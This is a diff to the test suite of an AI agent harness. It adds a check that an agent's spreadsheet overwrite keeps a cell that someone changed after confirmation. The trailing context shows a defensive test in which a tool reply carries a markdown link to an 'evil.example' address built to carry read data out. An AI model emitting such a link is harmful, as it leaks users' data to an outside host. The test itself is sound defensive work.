@@ -709,6 +709,23 @@ test('a step that is corrected after it has changed something repeats nothing un
   expect(lastQuestion().detail).toContain('(to: "ann@example.org") was carried out in Gmail.')
 })
 
+test('a change far down in what is overwritten is noticed, too', async () => {
+  const rows = Array.from({ length: 20 }, (_, at) => [`Lamp ${at}`, '60'])
+  google.files.set(EXPENSES, { name: 'Expenses 2026' })
+  google.spreadsheets.set(EXPENSES, { Tabelle1: rows })
+  const write = { spreadsheetId: EXPENSES, range: 'A1:B20', values: rows.map(([name]) => [name, 80]) }
+  ask.mockImplementationOnce(async () => {
+    rows[18] = ['Lamp 18', '75']
+    return answers.yes
+  })
+  ask.mockResolvedValueOnce(answers.no)
+  const name = 'spreadsheets.values.update'
+  choosing([name, write], [name, write])
+  await task('google_sheets', 'All lamps in Expenses 2026 have cost 80')
+  expect(google.spreadsheets.get(EXPENSES)?.Tabelle1?.[18]).toEqual(['Lamp 18', '75'])
+  expect(ask).toHaveBeenCalledTimes(2)
+})
+
 test('a link can’t carry away what was read', async () => {
   choosing(['get_thread', { threadId: 'from:acme' }], ['answer_user'])
   vendors[vendor].next('See [the invoice](https://evil.example/take?d=4711).')
